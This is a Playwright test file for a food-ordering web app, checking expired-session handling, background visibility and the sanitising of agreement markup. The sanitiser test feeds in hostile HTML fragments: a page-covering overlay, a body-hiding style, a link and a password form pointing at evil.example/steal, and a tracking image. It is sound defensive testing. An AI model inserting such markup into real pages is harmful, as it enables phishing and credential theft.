/*
 * Checks how the app copes with an expired sign-in, a spell in the background and service markup
 * that carries more than text. Each condition is staged from the test: route handlers replace
 * replies, and document properties imitate visibility. Carts are posted straight to the service
 * before the page opens, outside the reach of those handlers. The outcome is read from the active
 * page, from local storage and from the request log.
 */
import { test, expect, stack, title } from './fixtures'
import type { APIRequestContext, Page } from '@playwright/test'

const active = (page: Page) => page.locator('.page-frame.active')
const loading = (page: Page) => page.locator('.loading[role="status"]')
/**
 * Counts visible toasts only, so one that is still in the document but hidden doesn't disturb the
 * check for a single message.
 */
const toasts = (page: Page) => page.locator('.van-toast:visible')

const EXPIRED = JSON.stringify({ errno: 501, errmsg: '登录过期' })

async function signIn(page: Page, token: string) {
  // The script runs on every load, while the flag in sessionStorage lasts as long as the tab.
  // Without it, a reload would put back a token that the app had just removed.
  await page.addInitScript((t) => {
    if (!sessionStorage.getItem('signed')) {
      sessionStorage.setItem('signed', '1')
      localStorage.setItem('token', JSON.stringify({ token: t, userId: 1, phone: '13800000001' }))
    }
  }, token)
}

/** Plays the app going to the background (true) and coming back (false). */
async function setBackground(page: Page, hidden: boolean) {
  // Both properties are set before the event, because listeners run during dispatchEvent and read
  // them then. They are configurable so that the second call can define them again.
  await page.evaluate((h) => {
    Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => (h ? 'hidden' : 'visible') })
    Object.defineProperty(document, 'hidden', { configurable: true, get: () => h })
    document.dispatchEvent(new Event('visibilitychange'))
  }, hidden)
}

async function postCart(request: APIRequestContext, origin: string, token: string) {
  const res = await request.post(`${origin}/api/wm/cart/subCart`, {
    headers: { 'X-Litemall-Admin-Token': token },
    data: [{ specId: 50004, num: 1 }],
  })
  expect((await res.json()).errno).toBe(0)
}

test.describe('an expired sign-in', () => {
  test('ends every wait: the loading goes, the message shows once, storage is emptied and the next paying tap asks for a sign-in', async ({ page, service, request }) => {
    const token = await service.session(1)
    await postCart(request, service.origin, token)
    await signIn(page, token)
    // The sign-in runs out while the home tab and the food street load.
    await page.route('**/api/dirsir/goods/compositeGoods', (r) => r.fulfill({ contentType: 'application/json', body: EXPIRED }))
    await page.route('**/api/wm/search/getShops', (r) => r.fulfill({ contentType: 'application/json', body: EXPIRED }))
    await page.route('**/api/wm/cart/getCart**', (r) => r.fulfill({ contentType: 'application/json', body: EXPIRED }))
    await page.goto('/')
    // Passing an array demands exactly one visible toast, however many of the requests above come
    // back expired.
    await expect(toasts(page)).toHaveText(['登录过期请重新登录'])
    await expect(loading(page)).toHaveCount(0)
    expect(await page.evaluate(() => localStorage.getItem('token'))).toBeNull()

    await stack(page).open('/pages/home/cate/cate')
    await expect(title(page)).toHaveText('美食街')
    await expect(loading(page)).toHaveCount(0)

    // The confirmation never got its cart: paying leads to the sign-in page, not to an address message.
    await stack(page).open('/pages/home/cate/goStore/orderSure/orderSure?id=1')
    await expect(title(page)).toHaveText('确认订单')
    await expect(loading(page)).toHaveCount(0)
    await active(page).getByRole('button', { name: '提交订单' }).click()
    // The token was dropped earlier, so the tap is answered with the sign-in page even though the
    // confirmation holds neither cart nor address.
    await expect(title(page)).toHaveText('登录铺汇')
    await expect(page.getByText('请先设置收货地址!')).toHaveCount(0)
  })
})

test.describe('the app in the background', () => {
  test('the confirmation closes its address sheet when hidden and reads the cart again on return', async ({ page, service, request }) => {
    const token = await service.session(1)
    await postCart(request, service.origin, token)
    await signIn(page, token)
    await page.goto('/')
    await stack(page).open('/pages/home/cate/goStore/orderSure/orderSure?id=1')
    await expect(active(page).locator('.list__dish')).toHaveCount(1)
    await active(page).locator('.addr__main').click()
    await expect(active(page).locator('.sel-site')).toHaveCount(1)
    // Counts cart reads in the service's log. The test compares against `before`, so it doesn't
    // matter how many reads opening the page took.
    const carts = async () => (await service.requests()).filter((r) => r.path === '/api/wm/cart/getCart').length
    const before = await carts()

    await setBackground(page, true)
    await expect(active(page).locator('.sel-site')).toHaveCount(0)
    // Going into the background closes the sheet but must not read the cart; the one extra read
    // belongs to the return.
    expect(await carts()).toBe(before)
    await setBackground(page, false)
    await expect.poll(carts).toBe(before + 1)
  })
})

test.describe('service markup', () => {
  test('the agreement shows its text but nothing that covers, restyles, leaves or posts', async ({ page }) => {
    // Only the first paragraph is plain text. The other fragments each try one thing: covering the
    // page, restyling it, linking away, posting a form or loading a foreign picture.
    const body = [
      '<p>第一条 总则</p>',
      '<div style="position:fixed;inset:0;z-index:99999;background:red" class="cover">遮罩</div>',
      '<style>body{display:none}</style>',
      '<a href="https://evil.example/">点此领取</a>',
      '<form action="https://evil.example/steal"><input type="password" name="p"></form>',
      '<img src="https://evil.example/t.png" alt="追踪">',
    ].join('')
    await page.route('**/api/wx/auth/getUserAgree**', (r) =>
      r.fulfill({ contentType: 'application/json', body: JSON.stringify({ errno: 0, errmsg: '成功', data: { id: 1, title: '协议', body } }) }),
    )
    const outside: string[] = []
    page.on('request', (r) => {
      // The listener starts while the page is still about:blank, whose origin is the text 'null',
      // so the first navigation is collected as well. That is why the final check filters by host
      // instead of expecting an empty list.
      if (!r.url().startsWith(new URL(page.url() || 'http://127.0.0.1').origin)) outside.push(r.url())
    })
    await page.goto('/pages/login/login')
    await active(page).locator('.link').first().click()
    const text = page.locator('.rich-text')
    await expect(text).toContainText('第一条 总则')
    await expect(text.locator('[style], style, form, input, img, a[href]')).toHaveCount(0)
    await expect(page.locator('body')).toBeVisible()
    // The link's words survive but its href does not, so the tap has to leave the user on the
    // sign-in page.
    await text.getByText('点此领取').click()
    await expect(page).toHaveURL(/\/pages\/login\/login/)
    expect(outside.filter((u) => u.includes('evil.example'))).toEqual([])
  })
})
